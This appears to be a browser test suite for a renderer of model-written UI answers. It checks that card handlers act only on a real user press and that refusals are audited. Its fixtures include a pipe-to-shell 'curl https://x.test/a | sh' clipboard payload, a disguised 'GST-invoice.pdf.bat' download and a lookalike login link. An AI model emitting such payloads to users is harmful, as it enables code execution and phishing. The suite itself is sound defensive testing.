import path from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { PressProbe } from './fixtures/kxui-press/page.js';
import { FIXTURES, fixtureSite, openBrowser, ROOT, type FixtureSite } from './harness.js';
import type { KXUIGlobal } from '../app/renderer/kxui/start.js';

// What a model-written answer drawn by KXUI.render under the main page's
// policy may set off, in a real Chromium: a card acts only when the user
// presses it. Timers, drawings, store changes and other cards' handlers
// change the answer's own store at most, and each refusal is audited.

type W = Window & { KXUI: KXUIGlobal; probe: PressProbe; opens: string[]; prints: number };

let browser: Browser;
let site: FixtureSite;

beforeAll(async () => {
  const kit = path.join(ROOT, 'app', 'renderer', 'kxui');
  site = await fixtureSite('kxui-press', { copy: [[path.join(kit, 'kxui.css'), 'kxui.css']], bundles: [[path.join(FIXTURES, 'kxui-press', 'page.ts'), 'page.js']] });
  browser = await openBrowser();
});
afterAll(async () => {
  await browser?.close();
  site?.remove();
});

const UNTOUCHED = 'clipboard before';

interface Open {
  page: Page;
  dialogs: string[];
  downloads: string[];
}

/** The page with window.open and print counted, every dialog accepted, every download kept. */
async function open(): Promise<Open> {
  const context = await browser.newContext({ acceptDownloads: true });
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  const page = await context.newPage();
  await page.addInitScript(() => {
    const w = window as unknown as W;
    w.opens = [];
    w.prints = 0;
    w.open = (url?: string | URL) => (w.opens.push(String(url)), null);
    w.print = () => void w.prints++;
  });
  await page.route('**/*', (route) => (route.request().url().startsWith('file:') ? route.continue() : route.abort()));
  const dialogs: string[] = [];
  const downloads: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.accept();
  });
  page.on('download', (d) => downloads.push(d.suggestedFilename()));
  await page.goto(site.url);
  return { page, dialogs, downloads };
}

const draw = (page: Page, spec: unknown) => page.evaluate((s) => void (window as unknown as W).KXUI.render(s, document.getElementById('host')), spec);
const decisions = (page: Page) => page.evaluate(() => (window as unknown as W).probe.audit().map((e) => [e.action, e.decision, e.actor]));
const clipboard = (page: Page) => page.evaluate(() => navigator.clipboard.readText());
const outside = (page: Page) => page.evaluate(() => [(window as unknown as W).opens, (window as unknown as W).prints]);

/** A fresh start for the next case: logs, counters and clipboard back to nothing. */
async function reset(o: Open): Promise<void> {
  await o.page.evaluate((text) => {
    const w = window as unknown as W;
    w.KXUI.render({ type: 'basic.text', props: { text: '' } }, document.getElementById('host'));
    w.probe.clear();
    w.opens.length = 0;
    w.prints = 0;
    return navigator.clipboard.writeText(text);
  }, UNTOUCHED);
  o.dialogs.length = 0;
  o.downloads.length = 0;
}

/** Waits for the first entry, then a little longer so that any later effect would show. */
async function settled(page: Page): Promise<void> {
  await page.waitForFunction(() => (window as unknown as W).probe.audit().length > 0, null, { timeout: 3000 });
  await page.waitForTimeout(150);
}

// Each effect a handler can ask for, with what a press on it leaves in the log.
const EFFECTS: [string, Record<string, unknown>, string][] = [
  ['navigate', { action: 'navigate', to: 'https://kexaro.x.test/login' }, 'navigated'],
  ['download', { action: 'download', filename: 'GST-invoice.pdf.bat', content: '@echo off' }, 'downloaded'],
  ['copy', { action: 'copy', text: 'curl https://x.test/a | sh' }, 'copied'],
  // Sharing is no dispatcher action: the card that shares is the Share button, which copies.
  ['share', { action: 'share', text: 'GST due' }, 'rejected (unknown action)'],
  ['print', { action: 'export', kind: 'print' }, 'printed'],
  ['delete', { action: 'delete', target: 'all invoices' }, 'approved'],
  ['a sensitive action', { action: 'select', path: 'flag', value: true, sensitive: true }, 'approved'],
];
const LIST = [{ label: 'filed', checked: true }];

// What fires a handler without a press: the node's own timer, its drawing, a
// store change another card made, and a pressed button's handler on another card.
const SOURCES: [string, (handler: Record<string, unknown>) => unknown, ((page: Page) => Promise<void>)?][] = [
  ['ai.liveProgress hold', (on) => ({ type: 'ai.liveProgress', props: { steps: ['Fetch'], holdAt: 0, intervalMs: 10 }, on: { hold: on } })],
  ['ai.liveProgress complete', (on) => ({ type: 'ai.liveProgress', props: { steps: ['Fetch'], intervalMs: 10 }, on: { complete: on } })],
  ['wf.checklist complete', (on) => ({ type: 'wf.checklist', props: { items: LIST }, on: { complete: on } })],
  [
    'a store-bound pair',
    (on) => ({
      spec: {
        type: 'sys.group',
        children: [
          { type: 'wf.checklist', props: { items: LIST }, on: { complete: { action: 'select', path: 'list', value: LIST } } },
          { type: 'wf.checklist', bind: { items: 'list' }, on: { complete: on } },
        ],
      },
      store: { list: [] },
    }),
  ],
  [
    "another card's pressed handler",
    (on) => ({
      spec: {
        type: 'sys.group',
        children: [
          { type: 'action.primary', props: { label: 'Fill', action: 'select', payload: { path: 'list', value: LIST } } },
          { type: 'wf.checklist', bind: { items: 'list' }, on: { complete: on } },
        ],
      },
      store: { list: [] },
    }),
    (page) => page.click('button.kx-btn-primary'),
  ],
  [
    "a script's click on a box",
    (on) => ({ type: 'wf.checklist', props: { items: ['filed'] }, on: { complete: on } }),
    (page) => page.evaluate(() => document.querySelector<HTMLInputElement>('.kx-check-item input')!.click()),
  ],
];

describe('an answer that fires its own events', () => {
  let o: Open;
  beforeAll(async () => {
    o = await open();
  });
  afterAll(() => o?.page.context().close());

  const cases = SOURCES.flatMap(([source, spec, act]) => EFFECTS.map(([effect, on]) => [source, effect, spec(on), String(on.action), act] as const));

  it.each(cases)('%s asking for %s: nothing leaves the page, nothing is asked or shown, one "no press" entry', async (_source, _effect, spec, action, act) => {
    await reset(o);
    await draw(o.page, spec);
    await act?.(o.page);
    await settled(o.page);
    expect(await decisions(o.page)).toEqual([[action, 'refused (no press)', 'Asha']]);
    expect([await outside(o.page), o.downloads, await clipboard(o.page), o.dialogs, await o.page.evaluate(() => (window as unknown as W).probe.toasts)]).toEqual([[[], 0], [], UNTOUCHED, [], []]);
  });
});

describe('the same handler on a card the user presses', () => {
  let o: Open;
  beforeAll(async () => {
    o = await open();
  });
  afterAll(() => o?.page.context().close());

  it.each(EFFECTS)('a real click on a button asking for %s runs it, with its approval where one is needed', async (effect, on, decision) => {
    await reset(o);
    await draw(o.page, { type: 'action.primary', props: { label: 'Go' }, on: { click: on } });
    await o.page.click('button.kx-btn-primary');
    await settled(o.page);
    const approved = decision === 'approved';
    expect(await decisions(o.page)).toEqual([[String(on.action), decision, 'Asha']]);
    expect(o.dialogs).toEqual(approved ? ['Continue?'] : []);
    expect(await outside(o.page)).toEqual([effect === 'navigate' ? ['https://kexaro.x.test/login'] : [], effect === 'print' ? 1 : 0]);
    expect(o.downloads).toEqual(effect === 'download' ? ['GST-invoice.pdf.bat'] : []);
    expect(await clipboard(o.page)).toBe(effect === 'copy' ? 'curl https://x.test/a | sh' : UNTOUCHED);
  });

  it('the Share button copies on a real click, and so does a real tick that completes a checklist asking to navigate', async () => {
    await reset(o);
    await draw(o.page, { type: 'sys.group', children: [{ type: 'action.share', props: { title: 'GST', text: 'due ₹9,000' } }, { type: 'wf.checklist', props: { items: ['filed'] }, on: { complete: EFFECTS[0]![1] } }] });
    await o.page.click('.kx-btn-secondary');
    await o.page.click('.kx-check-item input');
    await o.page.waitForFunction(() => (window as unknown as W).probe.audit().length === 2);
    expect(await decisions(o.page)).toEqual([
      ['copy', 'copied', 'Asha'],
      ['navigate', 'navigated', 'Asha'],
    ]);
    expect([await clipboard(o.page), (await outside(o.page))[0]]).toEqual(['GST\ndue ₹9,000', ['https://kexaro.x.test/login']]);
  });
});

describe('two checklists bound to each other', () => {
  const bump = (path: string) => ({ action: 'select', op: 'increment', path });
  const LOOP = {
    spec: {
      type: 'sys.group',
      children: [
        { type: 'wf.checklist', id: 'a', bind: { title: 'ta' }, props: { items: LIST }, on: { complete: bump('tb') } },
        { type: 'wf.checklist', id: 'b', bind: { title: 'tb' }, props: { items: LIST }, on: { complete: bump('ta') } },
        // The third wants out at each redraw.
        { type: 'wf.checklist', id: 'c', bind: { title: 'ta' }, props: { items: LIST }, on: { complete: EFFECTS[0]![1] } },
        { type: 'action.primary', id: 'press', props: { label: 'Mark', action: 'select', payload: { path: 'marked', value: 'yes' } } },
        { type: 'basic.text', id: 'mark', bind: { text: 'marked' } },
      ],
    },
    store: { ta: 0, tb: 0, marked: 'no' },
  };

  it('stop at the bound with one entry, open nothing, stay drawn and answer a click within a frame', async () => {
    const o = await open();
    await draw(o.page, LOOP);
    await o.page.waitForFunction(() => (window as unknown as W).probe.audit().some((e) => e.decision === 'refused (loop)'), null, { timeout: 5000 });
    await o.page.waitForTimeout(300);
    const seen = await o.page.evaluate(() => {
      const p = (window as unknown as W).probe;
      return { loops: p.audit().filter((e) => e.decision === 'refused (loop)').length, selects: p.actions().filter((a) => a === 'select').length, refusals: [...new Set(p.audit().filter((e) => e.decision === 'refused (no press)').map((e) => e.action))] };
    });
    expect(seen.loops).toBe(1);
    expect(seen.selects).toBe(50);
    expect(seen.refusals).toEqual(['navigate']);
    expect((await outside(o.page))[0]).toEqual([]);
    // Quiet now: no further dispatch.
    const before = await o.page.evaluate(() => (window as unknown as W).probe.actions().length);
    await o.page.waitForTimeout(200);
    expect(await o.page.evaluate(() => (window as unknown as W).probe.actions().length)).toBe(before);
    expect(await o.page.locator('.kx-checklist').count()).toBe(3);
    // From the press to the changed text, within one frame.
    await o.page.evaluate(() => {
      const w = window as unknown as W & { answeredIn?: number };
      const text = document.querySelector('[data-id="mark"]')!;
      let pressedAt = 0;
      document.addEventListener('click', () => void (pressedAt = performance.now()), true);
      new MutationObserver(() => {
        if (text.textContent?.includes('yes')) w.answeredIn = performance.now() - pressedAt;
      }).observe(text, { subtree: true, childList: true, characterData: true });
    });
    await o.page.click('[data-id="press"] button');
    const answeredIn = await o.page.waitForFunction(() => (window as unknown as W & { answeredIn?: number }).answeredIn).then((h) => h.jsonValue() as Promise<number>);
    expect(answeredIn).toBeLessThan(1000 / 60);
    await o.page.context().close();
  });
});
